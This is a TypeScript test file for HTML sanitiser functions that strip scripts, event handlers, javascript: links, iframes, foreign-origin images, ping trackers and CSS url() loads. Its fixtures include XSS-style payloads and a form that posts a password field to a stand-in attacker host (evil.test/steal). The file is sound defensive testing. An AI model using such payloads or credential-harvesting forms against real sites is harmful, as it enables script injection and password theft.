/*
 * Runs markup through the two sanitiser profiles and the text escaper. Where structure matters,
 * the output is parsed into a detached div and read back through the DOM, so quoting and spelling
 * in the string don't count; the designer removals are matched against the output string itself.
 * The data profile gets explicit options in these tests, which keeps the results independent of
 * the build settings and of the address the tests run at.
 */
import { escapeMarkupText, sanitizeDataMarkup, sanitizeMarkup } from './markup';

describe('sanitizeMarkup', () => {
  it('keeps elements, classes and inline styles', () => {
    const out = sanitizeMarkup('<div class="card" style="color: red; margin: 2px"><b>bold</b> <a href="https://x.test/a">link</a></div>');
    const host = document.createElement('div');
    host.innerHTML = out;
    // The exact string comes back because the designer profile does no style cleaning; the data
    // profile may rewrite the attribute.
    expect(host.querySelector('div.card')?.getAttribute('style')).toBe('color: red; margin: 2px');
    expect(host.querySelector('b')?.textContent).toBe('bold');
    expect(host.querySelector('a')?.getAttribute('href')).toBe('https://x.test/a');
  });

  it.each([
    ['a script element', '<p>a</p><script>window.hit = 1</script>', /<script/i],
    ['an event-handler attribute', '<img src="x.png" onerror="window.hit=1">', /onerror/i],
    ['a click handler', '<div onclick="window.hit=1">x</div>', /onclick/i],
    ['a script address', '<a href="javascript:window.hit=1">x</a>', /javascript:/i],
    ['a script address with blanks and case', '<a href=" JaVaScRiPt:alert(1)">x</a>', /javascript/i],
    ['an svg handler', '<svg><circle onload="window.hit=1"></circle></svg>', /onload/i],
    ['an iframe', '<iframe src="https://x.test"></iframe>', /iframe/i],
  ])('removes %s', (_case, markup, forbidden) => {
    expect(sanitizeMarkup(markup)).not.toMatch(forbidden);
  });

  // These three return before DOMPurify is called. Another falsy value such as 0 would pass
  // through String() and be shown as "0".
  it.each([[undefined], [null], ['']])('gives "" for %j', (value) => {
    expect(sanitizeMarkup(value)).toBe('');
  });

  it('shows numbers as text', () => {
    expect(sanitizeMarkup(12.5)).toBe('12.5');
  });
});

describe('sanitizeDataMarkup', () => {
  const options = { base: 'http://app.test:8090/#/DEMOCOMP', allowedOrigins: ['https://cdn.allowed.test'] };
  const clean = (markup: string) => {
    const host = document.createElement('div');
    host.innerHTML = sanitizeDataMarkup(markup, options);
    return host;
  };

  it.each([
    ['a form with a password field', '<form action="http://evil.test/steal"><input type="password" name="pw"><button>Go</button></form>', 'form, input, button'],
    ['controls outside a form', '<select><option>a</option></select><textarea>t</textarea><fieldset></fieldset>', 'select, option, textarea, fieldset'],
    ['a style element', '<style>body { background: url(http://evil.test/x) }</style><p>p</p>', 'style'],
  ])('removes %s', (_label, markup, selector) => {
    expect(clean(markup).querySelectorAll(selector)).toHaveLength(0);
  });

  it.each([
    ['an image of another origin', '<img src="http://elsewhere.test/beacon">', 'img', 'src', null],
    ['a protocol-relative image', '<img src="//elsewhere.test/beacon">', 'img', 'src', null],
    ['a srcset with one foreign candidate', '<img srcset="/a.png 1x, http://elsewhere.test/b.png 2x">', 'img', 'srcset', null],
    ['a video poster and source', '<video poster="http://elsewhere.test/p.png"></video>', 'video', 'poster', null],
    ['an svg image', '<svg><image href="http://elsewhere.test/i.png"></image></svg>', 'image', 'href', null],
    ['a data: address that is no image', '<img src="data:text/html;base64,PGI+">', 'img', 'src', null],
    ['an image of the app itself', '<img src="assets/logo.png">', 'img', 'src', 'assets/logo.png'],
    ['an image of the app\'s origin', '<img src="http://app.test:8090/x.png">', 'img', 'src', 'http://app.test:8090/x.png'],
    ['a data: image', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img', 'src', 'data:image/png;base64,iVBORw0KGgo='],
    ['an image of a listed origin', '<img src="https://cdn.allowed.test/i.png">', 'img', 'src', 'https://cdn.allowed.test/i.png'],
    ['a link, which loads only when followed', '<a href="https://elsewhere.test/page">x</a>', 'a', 'href', 'https://elsewhere.test/page'],
    ['the ping of a link', '<a href="/p" ping="http://elsewhere.test/track">x</a>', 'a', 'ping', null],
  ])('handles %s', (_label, markup, selector, attribute, expected) => {
    const element = clean(markup).querySelector(selector);
    expect(element).not.toBeNull();
    expect(element!.getAttribute(attribute)).toBe(expected);
  });

  // The attribute is rewritten from the parsed declarations, so color and margin are read as
  // properties instead of comparing the whole string. "/own.png" resolves to the base's origin and
  // stays.
  it('keeps the declarations of a style that load nothing from elsewhere', () => {
    const styled = clean('<p style="color: red; background-image: url(http://elsewhere.test/x.png); margin: 2px">p</p>').querySelector('p')!;
    expect(styled.style.color).toBe('red');
    expect(styled.style.margin).toBe('2px');
    expect(styled.getAttribute('style')).not.toMatch(/elsewhere/);
    expect(clean('<p style="background: url(/own.png)">p</p>').querySelector('p')!.getAttribute('style')).toMatch(/own\.png/);
  });

  // Neither address is written as a plain url(), so extracting url() addresses alone would miss
  // both. A backslash in a style with a parenthesis removes the whole attribute; image-set( is
  // caught by its function name. The attribute may therefore be absent, hence the fallback to an
  // empty string.
  it.each([
    ['escapes that spell url(', '<p style="background: \\75 rl(http://elsewhere.test/x)">p</p>'],
    ['an image-set of bare addresses', '<p style="background-image: image-set(\'http://elsewhere.test/x.png\' 1x)">p</p>'],
  ])('drops a style with %s', (_label, markup) => {
    expect(clean(markup).querySelector('p')!.getAttribute('style') ?? '').not.toMatch(/elsewhere/);
  });

  // The data profile hooks into the shared DOMPurify object for the length of one call. If its
  // hook stayed registered, the foreign src would go here and the count would be 2 instead of 3.
  it('leaves the designer profile alone', () => {
    const host = document.createElement('div');
    host.innerHTML = sanitizeMarkup('<form><input name="x"></form><img src="http://elsewhere.test/i.png">');
    expect(host.querySelectorAll('form, input, img[src]')).toHaveLength(3);
  });
});

describe('escapeMarkupText', () => {
  // The ampersand has to be replaced first: done last, it would turn "&lt;" into "&amp;lt;" and
  // the text would not read back the same.
  it('shows markup, quotes and template syntax literally', () => {
    const host = document.createElement('div');
    const text = `<b a="1">x</b> & 'y' {{ 6 * 7 }}`;
    host.innerHTML = escapeMarkupText(text);
    expect(host.textContent).toBe(text);
    expect(host.children).toHaveLength(0);
  });
});
